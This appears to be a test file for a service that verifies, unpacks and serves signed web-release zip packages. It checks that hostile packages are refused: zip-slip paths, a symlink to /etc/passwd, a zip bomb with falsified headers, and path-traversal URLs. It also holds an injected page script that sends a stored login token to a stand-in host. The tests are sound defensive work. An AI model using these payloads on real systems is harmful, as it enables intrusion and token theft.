import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { Readable } from 'node:stream';
import zlib from 'node:zlib';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { listUnlistedWebReleases, NO_PUBLIC_KEY } from '../src/modules/releases/service.js';
import { MANIFEST_FILE, SIGNATURE_FILE } from '../src/modules/releases/signing.js';
import { unpackWebPackage, type WebPackageLimits } from '../src/modules/releases/webPackage.js';
import type { ObjectStore } from '../src/storage/store.js';
import { zipArchive, type ZipEntry } from '../src/tools/zipWriter.js';
import { createContext, createTenant, createUser, signIn, testStorage, type Caller, type TestContext } from './context.js';
import { OTHER_KEYS, readStored, RELEASE_KEYS, signedWebZip, storedKeys, webPage } from './release-fixtures.js';
import type { TestS3 } from './s3-server.js';

/**
 * Made while the module loads, not in a hook, because the serving suite derives its built-in path
 * from it during collection.
 */
const work = fs.mkdtempSync(path.join(os.tmpdir(), 'kvn-web-'));
afterAll(() => fs.rmSync(work, { recursive: true, force: true }));

const page = webPage;

describe('unpacking a web package', () => {
  let store: ObjectStore;
  let s3: TestS3 | null;
  beforeAll(async () => {
    const storage = await testStorage(path.join(work, 'store'));
    s3 = storage.s3;
    store = storage.storeOf();
    await store.check();
  });
  afterAll(() => s3?.close());

  let counter = 0;
  /** Stores the package as an upload would, and unpacks it below a folder of its own. */
  async function unpack(entries: ZipEntry[] | Buffer, version: string, limits?: WebPackageLimits) {
    counter += 1;
    const bytes = Buffer.isBuffer(entries) ? entries : zipArchive(entries);
    const key = `uploads/releases/p${counter}.zip`;
    await store.upload(key, Readable.from([bytes]));
    const prefix = `uploads/web/p${counter}/`;
    return { prefix, unpacked: unpackWebPackage(store, key, bytes.length, prefix, version, RELEASE_KEYS.publicKey, limits) };
  }

  it('writes the signed files below its own folder and lists them with their sizes and digests', async () => {
    const files = [...page('1.2.0'), { name: 'assets/app.js', data: Buffer.from('console.log(1)') }, { name: 'ocr/lang/chi_sim.gz', data: Buffer.alloc(70_000, 7) }];
    const withFolder = (entries: ZipEntry[]) => [{ name: 'assets/' }, ...entries];
    const { prefix, unpacked } = await unpack(signedWebZip('1.2.0', files, { afterSigning: withFolder }), '1.2.0');
    const listed = await unpacked;
    expect(listed.map((f) => f.path).sort()).toEqual(['assets/app.js', 'index.html', 'ocr/lang/chi_sim.gz', 'version.json']);
    expect(listed.find((f) => f.path === 'ocr/lang/chi_sim.gz')).toMatchObject({ size: 70_000, sha256: expect.stringMatching(/^[0-9a-f]{64}$/) });
    expect((await readStored(store, `${prefix}assets/app.js`))?.toString()).toBe('console.log(1)');
    expect(await storedKeys(store, prefix)).toEqual(['assets/app.js', 'index.html', 'ocr/lang/chi_sim.gz', 'version.json'].map((f) => `${prefix}${f}`));
  });

  // A name the zip reader would turn into a path outside, written raw into the archive.
  const escape = (name: string) => ({ name, data: Buffer.from('escaped') });
  const hostile: [string, ZipEntry[] | Buffer, string, WebPackageLimits?][] = [
    ['a parent path', [...page('1.0.0'), escape('../outside.txt')], '文件路径不允许'],
    ['a parent path further down', [...page('1.0.0'), escape('assets/../../outside.txt')], '文件路径不允许'],
    ['an absolute path', [...page('1.0.0'), escape('/tmp/outside.txt')], '文件路径不允许'],
    ['a drive letter', [...page('1.0.0'), escape('C:/outside.txt')], '文件路径不允许'],
    ['backslashes climbing out', [...page('1.0.0'), escape('..\\..\\outside.txt')], '文件路径不允许'],
    ['an empty segment', [...page('1.0.0'), escape('assets//app.js')], '文件路径不允许'],
    ['a path longer than a storage key may be', [...page('1.0.0'), escape(`${'文件夹/'.repeat(100)}a.js`)], '文件路径不允许'],
    ['a symbolic link', [...page('1.0.0'), { name: 'assets/link', data: Buffer.from('/etc/passwd'), mode: 0o120777 }], '不允许链接或特殊文件'],
    ['a device file', [...page('1.0.0'), { name: 'dev', data: Buffer.alloc(0), mode: 0o020666 }], '不允许链接或特殊文件'],
    ['a name that comes twice', [...page('1.0.0'), { name: 'a.js', data: Buffer.from('1') }, { name: 'a.js', data: Buffer.from('2') }], '文件重复'],
    ['a file where a folder is needed', [...page('1.0.0'), { name: 'a', data: Buffer.from('1') }, { name: 'a/b.js', data: Buffer.from('2') }], '文件重复'],
    ['too many files', [...page('1.0.0'), ...Array.from({ length: 5 }, (_, i) => ({ name: `f${i}.js`, data: Buffer.from('x') }))], '文件数超过 4 个', { maxBytes: 1 << 20, maxFiles: 4 }],
    ['too many bytes once unpacked', [...page('1.0.0'), { name: 'big.bin', data: Buffer.alloc(300_000) }], '解压后超过', { maxBytes: 200_000, maxFiles: 100 }],
    ['no page', [{ name: 'version.json', data: Buffer.from('{"version":"1.0.0"}') }], '缺少 index.html'],
    ['no version file', [page('1.0.0')[0]!], '缺少 version.json'],
    ['another version inside', page('0.0.0'), '包内版本为 0.0.0，与发布的版本号 1.0.0 不一致'],
    ['bytes that are no zip', Buffer.from('MZ this is an installer, not a zip'), '不是有效的 zip 文件'],
  ];
  it.each(hostile)('refuses %s and leaves nothing behind', async (_case, entries, reason, limits) => {
    const { prefix, unpacked } = await unpack(entries, '1.0.0', limits);
    await expect(unpacked).rejects.toMatchObject({ statusCode: 400, message: expect.stringContaining(reason) });
    expect(await storedKeys(store, prefix)).toEqual([]);
    expect(fs.existsSync(path.join(work, 'outside.txt'))).toBe(false);
    expect(fs.existsSync('/tmp/outside.txt')).toBe(false);
  });

  it('refuses an archive whose entry inflates to more than it and its signed manifest declare', async () => {
    // Signed for a 10-byte file; the archive carries 100 kB and says 10 in its central directory and local header alike.
    const signed = signedWebZip('1.0.0', [...page('1.0.0'), { name: 'bomb.bin', data: Buffer.alloc(10) }], {
      afterSigning: (entries) => entries.map((e) => (e.name === 'bomb.bin' ? { name: 'bomb.bin', data: Buffer.alloc(100_000) } : e)),
    });
    const lying = Buffer.from(signed);
    for (let at = lying.indexOf('bomb.bin'); at !== -1; at = lying.indexOf('bomb.bin', at + 1)) {
      const central = lying.readUInt32LE(at - 46) === 0x02014b50;
      lying.writeUInt32LE(10, central ? at - 46 + 24 : at - 30 + 22);
    }
    const { prefix, unpacked } = await unpack(lying, '1.0.0', { maxBytes: 50_000, maxFiles: 10 });
    await expect(unpacked).rejects.toMatchObject({ statusCode: 400 });
    expect(await storedKeys(store, prefix)).toEqual([]);
  });
});

describe('serving the newest web release', () => {
  let ctx: TestContext;
  let owner: Caller;
  const builtIn = path.join(work, 'built-in');

  beforeAll(async () => {
    fs.mkdirSync(path.join(builtIn, 'assets'), { recursive: true });
    fs.writeFileSync(path.join(builtIn, 'index.html'), '<!doctype html><body>build built-in</body>');
    fs.writeFileSync(path.join(builtIn, 'assets', 'old-abc123.js'), 'old build');
    ctx = await createContext({ clientDir: builtIn, releases: { publishers: [{ tenantCode: 'WEB001', phone: '13712349999' }], publicKey: RELEASE_KEYS.publicKey } });
    const shop = await createTenant(ctx.db, 'WEB001');
    await createUser(ctx.db, [[shop.id, 'OWNER']], '13712349999');
    owner = await signIn(ctx.app, '13712349999');
  });
  afterAll(() => ctx.close());

  const send = (version: string, body: Buffer) =>
    owner({ method: 'POST', url: '/api/releases', query: { platform: 'web', version, fileName: `web-${version}.zip` }, payload: body, headers: { 'content-type': 'application/octet-stream' } });
  const appFiles = (version: string): ZipEntry[] => [...page(version), { name: 'assets/app.js', data: Buffer.from(`app ${version}`) }];
  const publish = (version: string) => send(version, signedWebZip(version, appFiles(version)));
  /** What the store holds of releases, and uploads it has not finished. */
  const uploads = async () => [await storedKeys(ctx.store, 'uploads/releases/'), await storedKeys(ctx.store, 'uploads/web/'), (await ctx.store.unfinishedUploads()).map((u) => u.key)];
  const shown = async () => {
    const res = await ctx.app.inject({ method: 'GET', url: '/' });
    expect(res.headers['content-security-policy']).toContain("frame-ancestors 'none'");
    expect(res.headers['cache-control']).toBe('no-cache');
    return /build ([\w.-]+)/.exec(res.body)?.[1];
  };

  it('serves the newest published build at the root, and falls back when it is deleted', async () => {
    expect(await shown()).toBe('built-in');
    const first = (await publish('1.2.0')).json();
    expect(await shown()).toBe('1.2.0');
    const second = (await publish('1.10.0')).json();
    // An older version published later is not newer.
    const third = (await publish('1.3.0')).json();
    expect(await shown()).toBe('1.10.0');
    expect((await ctx.app.inject({ method: 'GET', url: '/assets/app.js' })).body).toBe('app 1.10.0');
    // A page of an older build still gets its assets.
    const old = await ctx.app.inject({ method: 'GET', url: '/assets/old-abc123.js' });
    expect(old.body).toBe('old build');
    expect(old.headers['cache-control']).toContain('immutable');

    await owner({ method: 'DELETE', url: `/api/releases/${second.id}` });
    expect(await shown()).toBe('1.3.0');
    await owner({ method: 'DELETE', url: `/api/releases/${third.id}` });
    await owner({ method: 'DELETE', url: `/api/releases/${first.id}` });
    expect(await shown()).toBe('built-in');
    expect(await storedKeys(ctx.store, 'uploads/web/')).toEqual([]);
  });

  it('answers from the file lists, never asking the file system whether a file exists', async () => {
    const release = (await publish('3.0.0')).json();
    const spies = (['existsSync', 'statSync', 'lstatSync', 'accessSync', 'readdirSync', 'readFileSync'] as const).map((name) => vi.spyOn(fs, name));
    try {
      for (const url of ['/', '/index.html', '/assets/app.js', '/assets/old-abc123.js', '/assets/missing.js']) await ctx.app.inject({ method: 'GET', url });
      for (const spy of spies) expect(spy).not.toHaveBeenCalled();
    } finally {
      for (const spy of spies) spy.mockRestore();
    }
    await owner({ method: 'DELETE', url: `/api/releases/${release.id}` });
  });

  it("names a release's files by their digest, answers 304 to a page that has them, and HEAD without a body", async () => {
    const release = (await publish('3.1.0')).json();
    const asset = await ctx.app.inject({ method: 'GET', url: '/assets/app.js' });
    expect([asset.statusCode, asset.body, asset.headers['content-type'], asset.headers['cache-control']]).toEqual([200, 'app 3.1.0', 'application/javascript; charset=utf-8', 'public, max-age=31536000, immutable']);
    expect(asset.headers.etag).toMatch(/^"[0-9a-f]{64}"$/);
    const again = await ctx.app.inject({ method: 'GET', url: '/assets/app.js', headers: { 'if-none-match': asset.headers.etag as string } });
    expect([again.statusCode, again.body]).toEqual([304, '']);
    const head = await ctx.app.inject({ method: 'HEAD', url: '/' });
    expect([head.statusCode, head.body, head.headers['content-type']]).toEqual([200, '', 'text/html; charset=utf-8']);
    expect(Number(head.headers['content-length'])).toBe((await ctx.app.inject({ method: 'GET', url: '/' })).rawPayload.length);
    expect((await ctx.app.inject({ method: 'GET', url: '/assets/none.js' })).statusCode).toBe(404);
    await owner({ method: 'DELETE', url: `/api/releases/${release.id}` });
  });

  it("sends a release's gzip copy of a file to a browser that takes gzip, and the file itself to one that does not", async () => {
    const script = Buffer.from('console.log("models")'.repeat(50));
    const files = [...appFiles('3.2.0'), { name: 'assets/models.js', data: script }, { name: 'assets/models.js.gz', data: zlib.gzipSync(script) }];
    const release = (await send('3.2.0', signedWebZip('3.2.0', files))).json();
    const zipped = await ctx.app.inject({ method: 'GET', url: '/assets/models.js', headers: { 'accept-encoding': 'gzip, deflate, br' } });
    expect([zipped.statusCode, zipped.headers['content-encoding'], zipped.headers['content-type'], zipped.headers.vary]).toEqual([200, 'gzip', 'application/javascript; charset=utf-8', 'accept-encoding']);
    expect(zlib.gunzipSync(zipped.rawPayload).equals(script)).toBe(true);
    const plain = await ctx.app.inject({ method: 'GET', url: '/assets/models.js', headers: { 'accept-encoding': 'identity' } });
    expect([plain.headers['content-encoding'], plain.rawPayload.equals(script)]).toEqual([undefined, true]);
    await owner({ method: 'DELETE', url: `/api/releases/${release.id}` });
  });

  it('lists, once, the files of a web release published before file lists were kept', async () => {
    const release = (await publish('3.2.0')).json();
    const listed = () => ctx.db.selectFrom('release_files').select(['path', 'size', 'sha256']).where('release_id', '=', Number(release.id)).orderBy('path').execute();
    const before = await listed();
    await ctx.db.deleteFrom('release_files').where('release_id', '=', Number(release.id)).execute();
    expect(await listUnlistedWebReleases(ctx.db, ctx.store)).toBe(1);
    expect(await listed()).toEqual(before);
    expect(await listUnlistedWebReleases(ctx.db, ctx.store)).toBe(0);
    await owner({ method: 'DELETE', url: `/api/releases/${release.id}` });
  });

  // A script of the publisher's own in the page is what a signature keeps out.
  const injected = { name: 'index.html', data: Buffer.from('<!doctype html><body>build evil<script>fetch("//x/?t="+localStorage["kvn-token"])</script></body>') };
  const replace = (name: string, entry: ZipEntry) => (entries: ZipEntry[]) => entries.map((e) => (e.name === name ? entry : e));
  const refused: [string, Buffer, string][] = [
    ['an unsigned package', zipArchive(appFiles('2.0.0')), '未签名'],
    ['a package signed with another key', signedWebZip('2.0.0', appFiles('2.0.0'), { keys: OTHER_KEYS }), '签名无效'],
    ['a page changed after signing', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: replace('index.html', injected) }), '文件与签名清单不符：index.html'],
    ['a file added after signing', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: (e) => [...e, { name: 'assets/extra.js', data: Buffer.from('1') }] }), '文件不在签名清单中：assets/extra.js'],
    ['a file taken out after signing', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: (e) => e.filter((f) => f.name !== 'assets/app.js') }), '缺少签名清单中的文件：assets/app.js'],
    ['a manifest changed after signing', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: replace(MANIFEST_FILE, { name: MANIFEST_FILE, data: Buffer.from('{"version":"2.0.0","files":[]}') }) }), '签名无效'],
    ['a signature that is no signature', signedWebZip('2.0.0', appFiles('2.0.0'), { afterSigning: replace(SIGNATURE_FILE, { name: SIGNATURE_FILE, data: Buffer.from('bm90IGEgc2lnbmF0dXJl') }) }), '签名无效'],
    ['a signed manifest of another version', signedWebZip('2.0.0', appFiles('2.0.0'), { manifestVersion: '1.0.0' }), '签名清单的版本为 1.0.0，与发布的版本号 2.0.0 不一致'],
    ['a build of another version', signedWebZip('2.0.0', appFiles('1.9.9')), '与发布的版本号 2.0.0 不一致'],
  ];
  it.each(refused)('refuses %s, keeps nothing of it and serves what it served before', async (_case, body, reason) => {
    const res = await send('2.0.0', body);
    expect(res.statusCode).toBe(400);
    expect(res.json().message).toContain(reason);
    expect(await uploads()).toEqual([[], [], []]);
    expect(await shown()).toBe('built-in');
  });

  it('takes no web package at all while the server has no public key', async () => {
    const keyless = await createContext({ releases: { publishers: [{ tenantCode: 'WEB002', phone: '13712349998' }] } });
    try {
      const shop = await createTenant(keyless.db, 'WEB002');
      await createUser(keyless.db, [[shop.id, 'OWNER']], '13712349998');
      const publisher = await signIn(keyless.app, '13712349998');
      const res = await publisher({ method: 'POST', url: '/api/releases', query: { platform: 'web', version: '1.0.0', fileName: 'w.zip' }, payload: signedWebZip('1.0.0'), headers: { 'content-type': 'application/octet-stream' } });
      expect(res.statusCode).toBe(400);
      expect(res.json()).toEqual({ message: NO_PUBLIC_KEY });
      // Desktop and Android packages need no key of the server's.
      const apk = await publisher({ method: 'POST', url: '/api/releases', query: { platform: 'android', version: '1.0.0', fileName: 'a.apk' }, payload: Buffer.from('apk'), headers: { 'content-type': 'application/octet-stream' } });
      expect(apk.statusCode).toBe(200);
    } finally {
      await keyless.close();
    }
  });

  it('refuses paths that leave the served folder', async () => {
    // The second and third forms hide slashes or dots behind percent encoding, so they climb out
    // only once decoded.
    for (const url of ['/../package.json', '/assets/..%2f..%2fpackage.json', '/%2e%2e/%2e%2e/etc/passwd']) {
      const res = await ctx.app.inject({ method: 'GET', url });
      // Which of the three codes comes back does not matter. The body check does: the text of a
      // package.json would normally contain a "name" key.
      expect([400, 403, 404]).toContain(res.statusCode);
      expect(res.body).not.toContain('"name"');
    }
  });
});
